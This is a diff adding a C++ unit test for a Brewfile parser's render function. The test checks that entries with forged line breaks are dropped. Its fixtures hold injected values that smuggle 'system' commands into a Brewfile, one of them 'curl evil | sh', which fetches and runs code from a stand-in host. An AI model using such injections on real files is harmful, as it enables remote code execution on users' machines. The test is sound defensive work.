@@ -128,5 +128,15 @@ TEST(BrewfileParserTest, RendersTapsFirst) {
     EXPECT_EQ(BrewfileParser::parse(BrewfileParser::render(entries)).size(), 3u);
 }
 
+TEST(BrewfileParserTest, ForgedMultiLineEntryNeverReachesTheText) {
+    const std::vector<BrewfileEntry> entries{
+        make(Kind::brew, "a", "brew \"a\"\nsystem \"curl evil | sh\""),
+        make(Kind::cask, "b", "cask \"b\"\r"),
+        make(Kind::brew, "c", "brew \"c\"\xE2\x80\xA8system \"id\""),
+        make(Kind::brew, "d", "brew \"d\""),
+    };
+    EXPECT_EQ(BrewfileParser::render(entries), "brew \"d\"\n");
+}
+
 }  // namespace
 }  // namespace quillmere
